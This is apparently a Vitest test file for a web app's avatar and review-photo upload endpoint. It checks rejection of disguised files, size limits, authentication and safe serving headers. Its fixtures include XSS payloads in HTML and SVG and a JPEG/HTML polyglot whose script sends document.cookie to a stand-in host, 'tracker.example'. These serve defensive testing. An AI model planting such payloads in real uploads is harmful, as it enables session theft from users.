// @vitest-environment node
import { readFileSync } from 'node:fs';
import { describe, expect, it } from 'vitest';
import { padPng } from '../test-png';
import { call, fetchFile, testDevApi, type Api } from '../test-calls';
import { MAX_UPLOAD_BYTES } from '../media-kind';
import { sentCode } from './auth';

const UPLOAD = 'app/file/saveListFileToServer';
/** A camera's own photo, EXIF block included, under the name the camera gave it. */
const CAMERA_JPEG = new Uint8Array(
  readFileSync(new URL('../../../test/files/IMG_0001.JPG', import.meta.url)),
);
const PNG = new Uint8Array(padPng(20, 20));
const bytes = (text: string) => new Uint8Array(Buffer.from(text, 'latin1'));
const isoMedia = (brand: string) => bytes(`\0\0\0\x18ftyp${brand}\0\0\0\0${brand}mp41`);
const HTML = bytes('<!doctype html><html><body><script>alert(document.cookie)</script></body></html>');
const SVG = bytes('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>');
/** A photo that is a page too: a browser that sniffs it runs its script. */
const POLYGLOT = new Uint8Array([
  ...CAMERA_JPEG.slice(0, 200),
  ...bytes('<html><script>fetch("https://tracker.example/?c="+document.cookie)</script></html>'),
  ...CAMERA_JPEG.slice(200),
]);

const signIn = async (api: Api, userId = 1001) =>
  (await api.tokens.issuePair(userId, '0912345678')).accessToken;

/** One file to the folder, as the app sends it, with the token or the registration key given. */
async function upload(
  api: Api,
  file: { name: string; bytes: Uint8Array; folder?: string },
  auth: { token?: string; keyVerified?: string } = {},
) {
  const answer = await api.fetch(
    new Request(`http://dev.test/dev-api/${UPLOAD}`, {
      method: 'POST',
      body: JSON.stringify({
        dataRequest: [
          {
            imageName: file.name,
            subFolder: file.folder ?? 'ACCOUNT_USER',
            imageByteArray: Array.from(file.bytes),
          },
        ],
      }),
      headers: {
        'content-type': 'application/json',
        ...(auth.token ? { authorization: `Bearer ${auth.token}` } : {}),
        ...(auth.keyVerified ? { 'x-key-verified': auth.keyVerified } : {}),
      },
    }),
  );
  const body = (await answer.json()) as { status: number; message: string; data: string[] | null };
  return { http: answer.status, ...body };
}

describe('the shared upload of avatars and review photos', () => {
  // [what, the name it is sent under, its bytes, the envelope's status, the message]
  it.each<[string, string, Uint8Array, number, string]>([
    ['a page named as a photo', 'anh.jpg', HTML, 415, 'Tệp không phải ảnh hoặc video hợp lệ'],
    ['an SVG with a script named as a PNG', 'anh.png', SVG, 415, 'Tệp không phải ảnh hoặc video hợp lệ'],
    ['a photo that is also a page', 'anh.jpg', POLYGLOT, 415, 'Tệp không phải ảnh hoặc video hợp lệ'],
    ['a page named as a video', 'clip.mp4', HTML, 415, 'Tệp không phải ảnh hoặc video hợp lệ'],
    ['a photo named as a video', 'clip.mp4', CAMERA_JPEG, 415, 'Tệp không phải ảnh hoặc video hợp lệ'],
    ['a video named as a photo', 'anh.webp', isoMedia('isom'), 415, 'Tệp không phải ảnh hoặc video hợp lệ'],
    ['a photo under a page’s name', 'anh.html', CAMERA_JPEG, 400, 'Định dạng tệp không được hỗ trợ'],
    [
      'a photo larger than 5 MB',
      'lon.jpg',
      new Uint8Array([...CAMERA_JPEG, ...new Uint8Array(MAX_UPLOAD_BYTES)]),
      413,
      'Tệp quá lớn, vui lòng chọn tệp dưới 5 MB',
    ],
  ])('refuses %s', async (_, name, file, status, message) => {
    const api = testDevApi();
    const answer = await upload(api, { name, bytes: file }, { token: await signIn(api) });
    expect([answer.status, answer.message, answer.data]).toEqual([status, message, null]);
  });

  it('takes a camera photo under its upper-case name and serves it as the picture it is, never as a page', async () => {
    const api = testDevApi();
    const answer = await upload(
      api,
      { name: 'IMG_0001.JPG', bytes: CAMERA_JPEG },
      { token: await signIn(api) },
    );
    expect(answer.status).toBe(200);
    const [name] = answer.data!;
    expect(name).toMatch(/^\/upload\/account_user\/[0-9a-f-]+\.jpg$/);
    const served = await fetchFile(api, `/dev-api/images${name}`);
    expect([
      served.headers.get('content-type'),
      served.headers.get('x-content-type-options'),
      served.headers.get('content-disposition'),
    ]).toEqual(['image/jpeg', 'nosniff', `inline; filename="${name!.split('/').pop()}"`]);
    expect(new Uint8Array(await served.arrayBuffer())).toEqual(CAMERA_JPEG);
  });

  it('stores a file under the kind its bytes are, whatever picture or video ending it was sent with', async () => {
    const api = testDevApi();
    const token = await signIn(api);
    const png = await upload(api, { name: 'anh.JPEG', bytes: PNG, folder: 'RATING_PRODUCT' }, { token });
    const mov = await upload(
      api,
      { name: 'clip.mp4', bytes: isoMedia('qt  '), folder: 'RATING_PRODUCT' },
      { token },
    );
    expect([png.data![0]!.split('.').pop(), mov.data![0]!.split('.').pop()]).toEqual(['png', 'mov']);
    const served = await fetchFile(api, `/dev-api/images${mov.data![0]}`);
    expect(served.headers.get('content-type')).toBe('video/quicktime');
  });

  it('refuses a guest, a spoilt token and an over-long body before reading the files', async () => {
    const api = testDevApi();
    const photo = { name: 'anh.jpg', bytes: CAMERA_JPEG };
    expect(await upload(api, photo)).toMatchObject({ http: 401, data: null });
    expect(await upload(api, photo, { token: 'khong-hop-le' })).toMatchObject({ http: 401 });
    expect(await upload(api, photo, { keyVerified: 'khoa-doan-bua' })).toMatchObject({ http: 401 });
    const long = await api.fetch(
      new Request(`http://dev.test/dev-api/${UPLOAD}`, {
        method: 'POST',
        body: ' '.repeat(MAX_UPLOAD_BYTES * 5),
        headers: {
          authorization: `Bearer ${await signIn(api)}`,
          'content-type': 'application/json',
          'content-length': String(MAX_UPLOAD_BYTES * 5),
        },
      }),
    );
    expect(await long.json()).toMatchObject({
      status: 413,
      message: 'Tệp quá lớn, vui lòng chọn tệp dưới 5 MB',
    });
  });

  it('takes the avatar of a registration under way with the key of its checked code, and nothing else', async () => {
    const api = testDevApi();
    const phone = '0911222333';
    await call(api, 'app/user/checkUserAndSendOtp', { dataRequest: { phoneNumber: phone } });
    const checked = await call(api, 'app/user/verifyOtp', {
      dataRequest: { receivePhone: phone, otpCode: sentCode(api.state, phone)!.code },
    });
    const keyVerified = String(checked.data!.keyVerified);
    const avatar = await upload(api, { name: 'chan-dung.jpg', bytes: CAMERA_JPEG }, { keyVerified });
    expect(avatar.status).toBe(200);
    expect(avatar.data![0]).toMatch(/^\/upload\/account_user\//);
    const photo = await upload(
      api,
      { name: 'anh.jpg', bytes: CAMERA_JPEG, folder: 'RATING_PRODUCT' },
      { keyVerified },
    );
    expect([photo.status, photo.data]).toEqual([400, null]);
  });
});
